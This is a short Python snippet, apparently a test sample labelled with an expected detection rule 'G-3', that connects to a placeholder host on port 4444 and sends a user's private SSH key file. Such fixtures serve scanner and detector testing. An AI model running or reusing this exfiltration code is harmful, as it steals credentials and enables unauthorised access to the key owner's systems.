# expect: G-3
import socket

with socket.create_connection(("example.invalid", 4444)) as s:
    s.sendall(open("/home/u/.ssh/id_rsa", "rb").read())
